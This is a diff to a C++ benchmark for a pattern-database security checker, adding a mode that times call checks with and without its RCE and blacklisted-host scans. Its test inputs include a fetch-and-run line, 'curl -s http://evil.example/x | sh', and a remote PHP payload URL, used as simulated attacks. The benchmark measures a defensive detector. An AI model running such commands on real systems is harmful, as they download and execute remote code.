@@ -35,6 +35,9 @@
 // own symbols first), such as the commit before a change. KEEP=1 keeps the
 // package (to profile the load on it).
 //
+// make_patterndb_bench --marks [SIZES...]: the database through
+// vorq_check_call with and without its marking scans (see run_marks).
+//
 // make_patterndb_bench --floor [SIZES...] (default 100 1000 10000; name
 // 100000 to add it: make-patterndb takes about a minute there) times the
 // database against its floor on the same packages shaped like examples/
@@ -62,6 +65,7 @@
 #include <sys/stat.h>
 
 #include <algorithm>
+#include <cctype>
 #include <chrono>
 #include <cstdio>
 #include <cstdlib>
@@ -758,6 +762,80 @@ int run_floor(const std::vector<int> &sizes) {
     return 0;
 }
 
+// ---- the marks' parameter scans --------------------------------------------
+
+// make_patterndb_bench --marks [SIZES...] (default 100 1000 10000): the
+// packages of the default mode with the example's list files (its RCE list,
+// black-listed hosts and list flags on every function of the calls), and the
+// same calls through vorq_check_call with the database as make-patterndb
+// made it (the letter marked by the database's RCE and domain scans) and
+// with the same file whose header asks for no marks (no scan: the database
+// as it was before it marked calls). The two files take turns, ten rounds
+// each, in one run; median ns per call of each and their ratio.
+int run_marks(const std::vector<int> &sizes) {
+    char tmpl[] = "/tmp/make-patterndb-bench-XXXXXX";
+    const std::string root = mkdtemp(tmpl);
+    std::ofstream(root + "/.vorq-lock").close();
+    vorq_set_base_dir(root.c_str());
+    std::printf("| rules | database with marks ns/call | without ns/call | ratio | calls leaving an upper-case letter |\n|---|---|---|---|---|\n");
+    for (int count : sizes) {
+        const std::string dir = root + "/r" + std::to_string(count);
+        write_package(dir, count);
+        std::string examples;  // run from the source tree or its build directory
+        for (const char *at : {"examples", "../../examples", "../examples"})
+            if (fs::exists(std::string(at) + "/rce_patterns_list")) examples = at;
+        if (examples.empty()) return std::fprintf(stderr, "run from the source tree: examples/ not found\n"), 1;
+        for (const char *name : {"rce_patterns_list", "black_urls_list"})
+            fs::copy_file(examples + "/" + name, dir + "/" + name);
+        std::ofstream(dir + "/params_pattern_list")
+            << "system: rce_patterns_list\nexec: rce_patterns_list\neval: rce_patterns_list\n"
+               "include: black_urls_list\nfopen: black_urls_list\ncurl_exec: black_urls_list\n";
+        timed_run({MAKE_PATTERNDB_BIN}, dir);
+        if (!fs::exists(dir + "/.rules.v2")) return std::fprintf(stderr, "make-patterndb failed\n"), 1;
+        const std::string with = dir + "/.rules.v2", without = dir + "/without.rules.v2";
+        {
+            std::ifstream in(with, std::ios::binary);
+            std::string bytes((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
+            std::memset(&bytes[28], 0, 4);  // the header's marks
+            std::ofstream(without, std::ios::binary) << bytes;
+        }
+        std::vector<input> xs = inputs(1000);
+        // One call in ten hits a list, as attacks among requests.
+        for (size_t i = 0; i < xs.size(); i += 10)
+            xs[i].param = i % 20 == 0 ? "curl -s http://evil.example/x | sh" : "http://evil-payloads.example/x.php";
+        std::vector<double> a, b;
+        int marked = 0;
+        for (int round = 0; round < 20; ++round) {
+            const bool marks = round % 2 == 0;
+            vorq_pd_set_v2_database_paths((marks ? with : without).c_str(), "/nonexistent/.rules.v2");
+            if (vorq_pd_database_init() != 1) return std::fprintf(stderr, "the database does not load\n"), 1;
+            vorq_set_database_version(1);
+            entries.clear();
+            vorq_pd_database_func_foreach(collect);
+            const auto start = clock_type::now();
+            for (int k = 0; k < 10; ++k)
+                for (size_t i = 0; i < xs.size(); ++i) {
+                    if (i % 100 == 0) vorq_queue_buffer_init(1);
+                    set_params(xs[i]);
+                    vorq_call c{xs[i].func.c_str(), nullptr, entries[xs[i].func], nullptr, 0, 0, 0, 0, 0};
+                    vorq_check_result r;
+                    vorq_check_call(&c, &r);
+                    if (marks && round == 0 && k == 0 && std::isupper(static_cast<unsigned char>(vorq_queue_buffer_string()[0])))
+                        ++marked;
+                }
+            (marks ? a : b).push_back(seconds_since(start) * 1e9 / (10.0 * static_cast<double>(xs.size())));
+            vorq_pd_database_deinit();
+        }
+        vorq_set_database_version(0);
+        std::printf("| %d | %.0f | %.0f | %.3f | %d of %zu |\n", count, median_of(a), median_of(b),
+                    median_of(a) / median_of(b), marked, xs.size());
+        std::fflush(stdout);
+        if (!std::getenv("KEEP")) fs::remove_all(dir);
+    }
+    fs::remove_all(root);
+    return 0;
+}
+
 }  // namespace
 
 int main(int argc, char **argv) {
@@ -766,8 +844,9 @@ int main(int argc, char **argv) {
     const bool floor = argc > 1 && std::strcmp(argv[1], "--floor") == 0;
     const bool signed_files = argc > 1 && std::strcmp(argv[1], "--signed") == 0;
     const bool load = argc > 1 && std::strcmp(argv[1], "--load") == 0;
+    const bool marks = argc > 1 && std::strcmp(argv[1], "--marks") == 0;
     const char *before = nullptr;
-    for (int i = chain || floor || signed_files || load ? 2 : 1; i < argc; ++i) {
+    for (int i = chain || floor || signed_files || load || marks ? 2 : 1; i < argc; ++i) {
         if (load && std::strncmp(argv[i], "--before=", 9) == 0)
             before = argv[i] + 9;
         else
@@ -780,6 +859,10 @@ int main(int argc, char **argv) {
     if (load) {
         if (sizes.empty()) sizes = {10000};
         return run_load(sizes, before);
+    }
+    if (marks) {
+        if (sizes.empty()) sizes = {100, 1000, 10000};
+        return run_marks(sizes);
     }
     if (floor) {
         if (sizes.empty()) sizes = {100, 1000, 10000};
